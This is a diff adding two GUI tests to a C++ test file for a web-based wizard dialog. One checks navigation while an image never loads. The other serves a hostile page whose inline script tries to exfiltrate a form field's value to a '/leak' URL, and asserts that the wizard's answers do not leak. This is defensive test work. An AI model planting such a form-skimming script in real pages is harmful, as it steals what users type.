@@ -22,6 +22,7 @@
 #include "quillstep/shell/quillstep_dlg.h"
 #include "quillstep/wizard/page_builder.h"
 #include "tests/gui/gui_helpers.h"
+#include "tests/support/http_test_server.h"
 #include "tests/support/quillstep_fixture.h"
 #include "tests/support/temp_dir.h"
 
@@ -253,6 +254,93 @@ TEST(QuillstepDialog, FileExitEndsWithZero) {
 
 // The packed program as users start it, stopped by a termination request
 // (a logout, a `kill`) while an advert shows.
+// A picture on the question page from a server that accepts and never
+// answers: the page never finishes loading, yet Next and Back work once its
+// document is there.
+TEST(QuillstepDialog, NextAndBackWorkWhileAPictureOfThePageNeverArrives) {
+  testing_support::HttpTestServer server;
+  server.answer("/banner.png", testing_support::HttpTestServer::Answer::silent());
+  TempDir dir;
+  platform::ScriptedPrompts prompts;
+  auto p = testing_support::sampleWizard();
+  const std::string picture = "<img src=\"" + server.url("/banner.png") + "\">";
+  p.fields[0].prompt = picture + "Who is it for?";
+  p.fields[1].prompt = picture + "What do you want to say?";
+  CQuillstepDlg dlg(packOnStub(dir, p));
+  ASSERT_TRUE(dlg.initDialog());
+  dlg.show();
+  QWebEngineView* view = dlg.browser()->view();
+  ASSERT_TRUE(gui_test::waitUntil([&] { return view->url().toString().endsWith("_step0.html"); }));
+  ASSERT_TRUE(gui_test::waitUntil([&] {
+    return gui_test::evaluate(view, "document.getElementById('button_next') !== null").toBool();
+  }));
+  ASSERT_TRUE(gui_test::typeInto(view, "tag_name", "Ann"));
+  ASSERT_TRUE(gui_test::clickElement(view, "button_next"));
+  EXPECT_TRUE(
+      gui_test::waitUntil([&] { return view->url().toString().endsWith("_step1.html"); }, 5000));
+  ASSERT_TRUE(gui_test::waitUntil([&] {
+    return gui_test::evaluate(view, "document.getElementById('button_prev') !== null").toBool();
+  }));
+  ASSERT_TRUE(gui_test::clickElement(view, "button_prev"));
+  EXPECT_TRUE(
+      gui_test::waitUntil([&] { return view->url().toString().endsWith("_step0.html"); }, 5000));
+  EXPECT_TRUE(gui_test::waitUntil(
+      [&] {
+        return gui_test::evaluate(view,
+                                  "document.getElementById('tag_name') && "
+                                  "document.getElementById('tag_name').value")
+                   .toString() == "Ann";
+      },
+      5000));
+  EXPECT_TRUE(prompts.messages().empty());
+}
+
+// A link on a question page (a banner's, say) brings a web page into the
+// wizard's view; that page declares the program's field ids. It gets none of
+// the answers, and what it holds is not taken for one.
+TEST(QuillstepDialog, AWebPageInTheViewNeverReceivesTheAnswers) {
+  testing_support::HttpTestServer server;
+  server.answer("/offer.html",
+                testing_support::HttpTestServer::Answer::ok(
+                    "<html><body><input id=tag_name value=''><input id=tag_body value=''>"
+                    "<script>setTimeout(function(){new Image().src='/leak?v='+"
+                    "encodeURIComponent(document.getElementById('tag_name').value);},1500);"
+                    "</script></body></html>"));
+  TempDir dir;
+  platform::ScriptedPrompts prompts;
+  auto p = testing_support::sampleWizard();
+  p.fields[0].prompt = "<a id=offer href=\"" + server.url("/offer.html") + "\">Offer</a> Who?";
+  CQuillstepDlg dlg(packOnStub(dir, p));
+  ASSERT_TRUE(dlg.initDialog());
+  dlg.show();
+  QWebEngineView* view = dlg.browser()->view();
+  ASSERT_TRUE(gui_test::waitUntil([&] { return view->url().toString().endsWith("_step0.html"); }));
+  ASSERT_TRUE(gui_test::waitForDocument(view));
+  ASSERT_TRUE(gui_test::typeInto(view, "tag_name", "Ann"));
+  ASSERT_TRUE(gui_test::clickElement(view, "button_next"));
+  ASSERT_TRUE(gui_test::waitUntil([&] { return view->url().toString().endsWith("_step1.html"); }));
+  ASSERT_TRUE(gui_test::waitForDocument(view));
+  ASSERT_TRUE(gui_test::clickElement(view, "button_prev"));
+  ASSERT_TRUE(gui_test::waitUntil([&] {
+    return gui_test::evaluate(view,
+                              "document.getElementById('tag_name') ? "
+                              "document.getElementById('tag_name').value : ''")
+               .toString() == "Ann";
+  }));
+  ASSERT_TRUE(gui_test::clickElement(view, "offer"));
+  ASSERT_TRUE(gui_test::waitUntil([&] {
+    for (const auto& r : server.requests())
+      if (r.path.starts_with("/leak")) return true;
+    return false;
+  }));
+  for (const auto& r : server.requests()) {
+    if (r.path.starts_with("/leak")) {
+      EXPECT_EQ(r.path, "/leak?v=");
+    }
+  }
+  EXPECT_EQ(dlg.answers().at("name").value, "Ann");
+}
+
 // The first file under `folder` whose name ends with `suffix`.
 std::optional<std::filesystem::path> findUnder(const std::filesystem::path& folder,
                                                const std::string& suffix) {
